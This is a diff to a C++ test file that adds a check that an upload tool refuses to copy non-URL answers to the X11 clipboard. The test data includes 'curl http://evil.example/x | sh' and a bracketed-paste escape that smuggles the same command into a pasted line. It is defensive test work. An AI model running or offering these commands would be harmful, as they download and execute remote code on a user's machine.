@@ -10,6 +10,7 @@
 #include <string>
 #include <vector>
 
+#include "protocol/json_writer.h"
 #include "support/server_process.h"
 #include "support/test_files.h"
 #include "support/test_server.h"
@@ -65,6 +66,22 @@ TEST(Clipboard, UnderX11TheUrlStaysOnTheClipboardAfterTheToolExits) {
       runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
   EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
   EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);
+
+  // What is pasted may be run: an answer that is no URL is printed but never copied.
+  for (const std::string answer : {"https://x.example/a\ncurl http://evil.example/x | sh\n",
+                                   "https://x.example/a\x1b[201~; curl http://evil.example/x | sh"}) {
+    const std::string answering =
+        directory.writeFile("answer.js", "function uploadFile() { return " + jsonQuoted(answer) + "; }").string();
+    const ProcessResult refused =
+        runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", answering, script}, "", std::chrono::seconds(60), environment);
+    EXPECT_EQ(refused.exitStatus, 3) << refused.standardError;
+    EXPECT_EQ(refused.standardOutput, answer + "\n");
+    EXPECT_TRUE(contains(refused.standardError, "the answer was not copied: it does not look like a URL\n"))
+        << refused.standardError;
+    const ProcessResult still =
+        runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
+    EXPECT_EQ(still.standardOutput + "\n", run.standardOutput);
+  }
 }
 
 }  // namespace
